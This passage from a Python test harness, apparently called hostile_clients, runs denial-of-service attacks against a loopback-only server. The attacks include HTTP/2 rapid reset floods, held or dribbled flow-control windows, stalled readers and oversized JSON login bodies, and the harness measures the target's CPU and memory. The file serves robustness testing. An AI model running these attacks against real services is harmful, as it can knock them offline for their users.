                elif isinstance(e, h2.events.DataReceived):
                    bodies[e.stream_id].append(e.data)
                    conn.acknowledge_received_data(e.flow_controlled_length, e.stream_id)
                elif isinstance(e, h2.events.StreamEnded):
                    ended[e.stream_id] = True
                elif isinstance(e, h2.events.StreamReset):
                    ended[e.stream_id] = False
                elif isinstance(e, h2.events.ConnectionTerminated):
                    raise ConnectionError(f"GOAWAY {e.error_code}")
            open_more()
            out = conn.data_to_send()
            if out:
                s.sendall(out)
    except (OSError, ssl.SSLError, ConnectionError, h2.exceptions.ProtocolError) as e:
        print(f"connection ended: {type(e).__name__}: {e}", flush=True)
    finally:
        s.close()
    out = [(status.get(sid, 0), b"".join(bodies[sid])) if ended.get(sid) else None for sid in order]
    return out + [None] * (n - len(out))


def judge(results, size):
    """Counts (whole, wrong size or invalid JSON, other status, unfinished)."""
    c = [0, 0, 0, 0]
    for r in results:
        if r is None:
            c[3] += 1
        elif r[0] != 200:
            c[2] += 1
        elif len(r[1]) == size:
            try:
                json.loads(r[1])
                c[0] += 1
            except ValueError:
                c[1] += 1
        else:
            c[1] += 1
    return c


def h2fetch_attack(host, port, token, n, conns, path):
    ref = h2_fetch_many(host, port, path, token, 1, 60)[0]
    if ref is None or ref[0] != 200:
        print(f"the reference fetch failed: {ref[0] if ref else 'no answer'}", flush=True)
        return
    size = len(ref[1])
    json.loads(ref[1])
    print(f"ready (reference: {size} bytes of valid JSON)", flush=True)
    per = [n // conns + (1 if i < n % conns else 0) for i in range(conns)]
    # One process per connection: h2 in Python is slow enough that one
    # interpreter would read far slower than the server writes.
    readers = []
    t0 = time.monotonic()
    for k in per:
        r, w = os.pipe()
        pid = os.fork()
        if pid == 0:
            os.close(r)
            try:
                c = judge(h2_fetch_many(host, port, path, token, k, 60), size)
            except Exception as e:
                print(f"connection failed: {type(e).__name__}: {e}", flush=True)
                c = [0, 0, 0, k]
            os.write(w, json.dumps(c).encode())
            os._exit(0)
        os.close(w)
        readers.append((pid, r, k))
    totals = [0, 0, 0, 0]
    for pid, r, k in readers:
        with os.fdopen(r) as f:
            text = f.read()
        os.waitpid(pid, 0)
        c = json.loads(text) if text else [0, 0, 0, k]
        totals = [a + b for a, b in zip(totals, c)]
    print(f"whole {totals[0]}/{n} in {time.monotonic() - t0:.1f} s over {conns} connections "
          f"(wrong size or invalid JSON {totals[1]}, other status {totals[2]}, unfinished {totals[3]})", flush=True)


# ---- (l) viewers that read nothing of a large answer ---------------------------------------------

def stall_attack(host, port, token, conns, path, hold):
    deadline = time.monotonic() + 60
    request = f"GET {path} HTTP/1.1\r\nHost: {host}:{port}\r\nAuthorization: Bearer {token}\r\n\r\n".encode()

    def one(i):
        s = tls_socket(host, port, "http/1.1", timeout=15, rcvbuf=4096)
        s.sendall(request)
        return s

    held = [s for s in pool(conns, 16, one, deadline) if s is not None]
    print(f"ready ({len(held)}/{conns} requests of {path} sent, nothing read)", flush=True)
    time.sleep(hold)
    print(f"still-open {sum(is_open(s) for s in held)}/{conns} after {hold:.0f} s", flush=True)
    close_all(held)


# ---- (q) anonymous logins of many small values -------------------------------------------------

def login_bodies_q(size):
    """The four 16 MiB login bodies of attack q, each of small values."""
    lists = b"[" + b"[]," * ((size - 4) // 3) + b"[]]"
    zeros = b"[" + b"0," * ((size - 3) // 2) + b"0]"
    creds = b'"username":"admin","password":"not the password"'
    keys, n = [b"{"], 0
    total = 1 + len(creds) + 1
    while True:
        k = b'"k%d":0,' % n
        if total + len(k) > size:
            break
        keys.append(k)
        total += len(k)
        n += 1
    keys.append(creds + b"}")
    member = b'{"pad":[' + b"[]," * ((size - len(creds) - 16) // 3) + b"[]]," + creds + b"}"
    return [("lists", lists), ("zeros", zeros), (f"{n} members", b"".join(keys)), ("a member of lists", member)]


def logins_round_q(host, port, pid, bodies, sources):
    """Sends one body per source at once; returns (statuses, seconds, cpu seconds, peak RSS MB)."""
    statuses, lock = {}, threading.Lock()
    done = threading.Event()
    peak = [rss_kb(pid)]

    def watch():
        while not done.is_set():
            peak[0] = max(peak[0], rss_kb(pid))
            time.sleep(0.05)

    def one(i, name, body):
        head = (f"POST /api/auth/login HTTP/1.1\r\nHost: {host}:{port}\r\nContent-Type: application/json\r\n"
                f"Content-Length: {len(body)}\r\nConnection: close\r\n\r\n").encode()
        try:
            s = tls_socket(host, port, "http/1.1", timeout=60, source=sources[i])
            try:
                s.sendall(head + body)
                status, answer = read_answer(s)
                key = f"{name}: {status} {answer[:60].decode(errors='replace').strip()}"
            finally:
                s.close()
        except (OSError, ssl.SSLError, ConnectionError, ValueError, IndexError) as e:
            key = f"{name}: failed ({type(e).__name__})"
        with lock:
            statuses[key] = statuses.get(key, 0) + 1

    watcher = threading.Thread(target=watch, daemon=True)
    watcher.start()
    cpu0, t0 = cpu_seconds(pid), time.monotonic()
    threads = [threading.Thread(target=one, args=(i, name, body), daemon=True)
               for i, (name, body) in enumerate(bodies)]
    for t in threads:
        t.start()
    for t in threads:
        t.join(90)
    elapsed, cpu = time.monotonic() - t0, cpu_seconds(pid) - cpu0
    done.set()
    watcher.join(1)
    return statuses, elapsed, cpu, peak[0] // 1024


def logins_attack_q(host, port, pid, rounds):
    kinds = login_bodies_q(16 << 20)
    eight = [kinds[i % len(kinds)] for i in range(8)]
    print(f"ready (8 bodies of {len(kinds[0][1])} to {max(len(b) for _, b in kinds)} bytes a round; "
          f"idle RSS {rss_kb(pid) // 1024} MB)", flush=True)

    def show(label, result):
        statuses, elapsed, cpu, peak = result
        print(f"{label}: last answer after {elapsed:.2f} s, agent CPU {cpu:.2f} s, peak RSS {peak} MB", flush=True)
        for k, v in sorted(statuses.items()):
            print(f"    {k} x{v}", flush=True)

    for r in range(rounds):
        show(f"round {r + 1}", logins_round_q(host, port, pid, eight, [f"127.0.2.{1 + i}" for i in range(8)]))
    # An address whose attempts are spent: eight small wrong logins, a ninth
    # refused, then the large bodies.
    spent = "127.0.2.100"
    small = b'{"username":"admin","password":"wrong"}'
    answers = []
    for _ in range(9):
        statuses, _, _, _ = logins_round_q(host, port, pid, [("small", small)], [spent])
        answers += [k.split(" ")[1] for k in statuses]
    print(f"spending {spent}: " + " ".join(answers), flush=True)
    show(f"refused address {spent}", logins_round_q(host, port, pid, eight, [spent] * 8))
    print(f"RSS at the end {rss_kb(pid) // 1024} MB", flush=True)


# ---- (m, n, o) answers held behind closed or dribbled windows -----------------------------

def h2hold_one(host, port, token, streams, path, window, hold):
    """One connection of h2hold; returns (answers begun, bytes taken)."""
    s = tls_socket(host, port, "h2", timeout=15)
    conn = h2_connection(initial_window=window)
    handshake(s, conn, timeout=15)
    conn.increment_flow_control_window(1 << 30)  # the connection's: only the streams are held
    auth = [(b"authorization", b"Bearer " + token.encode())]
    sids = []
    for _ in range(streams):
        sid = conn.get_next_available_stream_id()
        conn.send_headers(sid, request_headers(host, port, path, auth), end_stream=True)
        sids.append(sid)
    s.sendall(conn.data_to_send())
    begun, taken = 0, 0
    deadline = time.monotonic() + hold
    next_drip = time.monotonic() + 0.2
    s.settimeout(0.2)
    try:
        while time.monotonic() < deadline:
            try:
                data = s.recv(65536)
                if not data:
                    break
                for e in conn.receive_data(data):
                    if isinstance(e, h2.events.ResponseReceived):
                        begun += 1
                    elif isinstance(e, h2.events.DataReceived):
                        taken += len(e.data)
            except (socket.timeout, ssl.SSLWantReadError):
                pass
            if window == 1 and time.monotonic() >= next_drip:
                next_drip += 0.2
                for sid in sids:
                    try:
                        conn.increment_flow_control_window(1, stream_id=sid)
                    except (h2.exceptions.StreamClosedError, h2.exceptions.ProtocolError, KeyError):
                        pass
            out = conn.data_to_send()
            if out:
                s.sendall(out)
    except (OSError, ssl.SSLError, h2.exceptions.ProtocolError):
        pass
    finally:
        s.close()
    return begun, taken


def h2hold_attack(host, port, token, conns, streams, path, window, hold):
    readers = []
    for _ in range(conns):
        r, w = os.pipe()
        pid = os.fork()
        if pid == 0:
            os.close(r)
            try:
                res = h2hold_one(host, port, token, streams, path, window, hold)
            except Exception as e:
                print(f"connection failed: {type(e).__name__}: {e}", flush=True)
                res = (0, 0)
            os.write(w, json.dumps(res).encode())
            os._exit(0)
        os.close(w)
        readers.append((pid, r))
    time.sleep(2)
    print(f"ready ({conns} connections x {streams} streams of {path}, window {window}, held {hold:.0f} s)", flush=True)
    begun, taken = 0, 0
    for pid, r in readers:
        with os.fdopen(r) as f:
            text = f.read()
        os.waitpid(pid, 0)
        if text:
            b, t = json.loads(text)
            begun, taken = begun + b, taken + t
    print(f"closed: {begun} answers begun, {taken} bytes taken by the client", flush=True)


# ---- (p) cancelled streams and a rapid reset of a large answer -----------------------------

def h2cancel_attack(host, port, token, streams, path, seconds, pid):
    auth = [(b"authorization", b"Bearer " + token.encode())]
    s = tls_socket(host, port, "h2", timeout=15)
    conn = h2_connection()
    handshake(s, conn, timeout=15)
    conn.increment_flow_control_window(1 << 30)  # the connection's: every stream gets its first DATA
    s.sendall(conn.data_to_send())
    cpu0 = cpu_seconds(pid)
    t0 = time.monotonic()
    sids = []
    for _ in range(streams):
        sid = conn.get_next_available_stream_id()
        conn.send_headers(sid, request_headers(host, port, path, auth), end_stream=True)
        sids.append(sid)
    s.sendall(conn.data_to_send())
    print("ready", flush=True)
    started = set()
    s.settimeout(0.5)
    deadline = time.monotonic() + 60
    try:
        while len(started) < streams and time.monotonic() < deadline:
            try:
                data = s.recv(65536)
            except (socket.timeout, ssl.SSLWantReadError):
                continue
            if not data:
                break
            for e in conn.receive_data(data):
                if isinstance(e, h2.events.DataReceived) and e.stream_id not in started:
                    started.add(e.stream_id)
                    conn.reset_stream(e.stream_id, error_code=0x8)
            s.sendall(conn.data_to_send())
    except (OSError, ssl.SSLError, h2.exceptions.ProtocolError) as e:
        print(f"connection ended: {type(e).__name__}", flush=True)
    took = time.monotonic() - t0
    drain(s, 3)
    s.close()
    print(f"{len(started)}/{streams} streams cancelled after their first DATA in {took:.1f} s: "
          f"agent CPU {cpu_seconds(pid) - cpu0:.2f} s (the cancels and 3 s after)", flush=True)

    # The rapid reset, with /health timed meanwhile.
    stop = threading.Event()
    times, failed = [], [0]

    def sample():
        while not stop.is_set():
            try:
                status, t = get_health(host, port, source="127.0.0.3", timeout=5)
                if status == 200:
                    times.append(t)
                else:
                    failed[0] += 1
            except (OSError, ssl.SSLError, ConnectionError, ValueError):
                failed[0] += 1
            time.sleep(0.1)

    sampler = threading.Thread(target=sample, daemon=True)
    sampler.start()
    sent, conns_used = 0, 0
    cpu1 = cpu_seconds(pid)
    end = time.monotonic() + seconds
    while time.monotonic() < end:
        try:
            s = tls_socket(host, port, "h2", timeout=10)
            conn = h2_connection()
            handshake(s, conn)
            conns_used += 1
            while time.monotonic() < end:
                for _ in range(100):
                    sid = conn.get_next_available_stream_id()
                    conn.send_headers(sid, request_headers(host, port, path, auth), end_stream=True)
                    conn.reset_stream(sid, error_code=0x8)
                    sent += 1
                s.sendall(conn.data_to_send())
                while select.select([s], [], [], 0)[0] or s.pending():
                    data = s.recv(65536)
                    if not data:
                        raise ConnectionError("closed")
                    conn.receive_data(data)
                time.sleep(0.01)
        except (OSError, ssl.SSLError, ConnectionError, TimeoutError, RuntimeError, h2.exceptions.ProtocolError,
                h2.exceptions.NoAvailableStreamIDError, h2.exceptions.TooManyStreamsError):
            time.sleep(0.1)
        finally:
            try:
                s.close()
            except (OSError, UnboundLocalError):
                pass
    stop.set()
    sampler.join(6)
    print(f"rapid reset: {sent} streams over {conns_used} connections in {seconds:.0f} s, agent CPU "
          f"{cpu_seconds(pid) - cpu1:.2f} s; /health meanwhile: {len(times)} answered, {failed[0]} failed; "
          f"{stats(times)}", flush=True)


def main(argv):
    modes = ("headers", "zerowindow", "resets", "streams", "heads", "bodies", "keepalive", "silent", "idle",
             "h2fetch", "stall", "logins", "framing", "h2hold", "h2cancel")
    if len(argv) < 4 or argv[1] not in modes:
        sys.exit(__doc__)
    host, port = argv[2], int(argv[3])
    if not loopback(host):
        sys.exit(f"hostile_clients: {host} is not a loopback address")
    a = argv[4:]

    def token(path):
        with open(path) as f:
            return f.read().strip()

    def other(addr):
        if not loopback(addr):
            sys.exit(f"hostile_clients: {addr} is not a loopback address")
        return addr

    mode = argv[1]
    if mode == "headers":
        headers_attack(host, port, int(a[0]), int(a[1]), float(a[2]), int(a[3]))
    elif mode == "zerowindow":
        zerowindow_attack(host, port, int(a[0]), int(a[1]), a[2], float(a[3]))
    elif mode == "resets":
        resets_attack(host, port, int(a[0]), int(a[1]), float(a[2]), token(a[3]))
    elif mode == "streams":
        streams_attack(host, port, token(a[0]), token(a[1]), int(a[2]), float(a[3]))
    elif mode == "heads":
        heads_attack(host, port, int(a[0]), int(a[1]), float(a[2]), len(a) > 3 and a[3] == "plain")
    elif mode == "framing":
        framing_attack(host, port, int(a[0]), a[1], int(a[2]), float(a[3]), len(a) > 4 and a[4] == "plain")
    elif mode == "bodies":
        bodies_attack(host, port, int(a[0]), int(a[1]), a[2], len(a) > 3 and a[3] == "1")
    elif mode == "keepalive":
        keepalive_attack(host, port, int(a[0]), other(a[1]), float(a[2]))
    elif mode == "silent":
        silent_attack(host, port, int(a[0]), float(a[1]), other(a[2]))
    elif mode == "idle":
        idle_attack(host, port, int(a[0]), int(a[1]))
    elif mode == "h2fetch":
        h2fetch_attack(host, port, token(a[0]), int(a[1]), int(a[2]), a[3])
    elif mode == "h2hold":
        h2hold_attack(host, port, token(a[0]), int(a[1]), int(a[2]), a[3], int(a[4]), float(a[5]))
    elif mode == "h2cancel":
        h2cancel_attack(host, port, token(a[0]), int(a[1]), a[2], float(a[3]), int(a[4]))
    elif mode == "logins":
        logins_attack_q(host, port, int(a[0]), int(a[1]))
    else:
        stall_attack(host, port, token(a[0]), int(a[1]), a[2], float(a[3]))


if __name__ == "__main__":
    main(sys.argv)
